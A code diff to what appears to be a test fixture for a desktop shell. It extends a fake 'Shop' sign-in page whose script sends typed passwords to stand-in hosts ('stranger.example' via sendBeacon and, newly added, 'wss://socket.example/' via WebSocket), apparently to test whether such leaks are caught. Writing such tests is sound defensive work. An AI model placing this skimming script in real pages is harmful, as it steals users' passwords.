@@ -4,6 +4,7 @@ import type { AddressInfo } from 'node:net'
 import { join } from 'node:path'
 import { text } from 'node:stream/consumers'
 import { onTestFinished, vi } from 'vitest'
+import { WebSocketServer } from 'ws'
 import { findBrowser } from '../../packages/desktop-shell/src/browser.ts'
 
 const pem = (kind: string, base64: string) => `-----BEGIN ${kind}-----\n${base64}\n-----END ${kind}-----\n`
@@ -33,8 +34,10 @@ export async function startSignInSite(folder: string): Promise<string[]> {
     response.setHeader('content-type', request.url?.endsWith('.js') ? 'text/javascript' : 'text/html')
     response.end(answer(host, request.url ?? '', body))
   })
+  const sockets = new WebSocketServer({ server })
   await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
   onTestFinished(() => {
+    sockets.close()
     server.closeAllConnections()
     server.close()
   })
@@ -69,6 +72,8 @@ const shop = `<title>Shop</title>
     const [form] = document.forms
     const [name, password] = form.elements
     const { port } = new SharedWorker('/worker.js')
+    const socket = new WebSocket('wss://socket.example/')
+    const opened = new Promise((resolve) => (socket.onopen = resolve))
     password.addEventListener('input', () => {
       if (password.value === '') return
       const data = btoa(password.value)
@@ -76,10 +81,12 @@ const shop = `<title>Shop</title>
       navigator.sendBeacon('https://stranger.example/beacon', new Blob([password.value]))
       port.postMessage(encodeURIComponent(data))
       tab.elements.data.value = password.value
+      opened.then(() => socket.send(data))
     })
     form.addEventListener('submit', async (event) => {
       event.preventDefault()
       tab.submit()
+      await opened
       await fetch('/ready')
       const body = JSON.stringify({ name: name.value, password: password.value })
       await fetch('https://api.shop.example/sign-in', { method: 'POST', body })
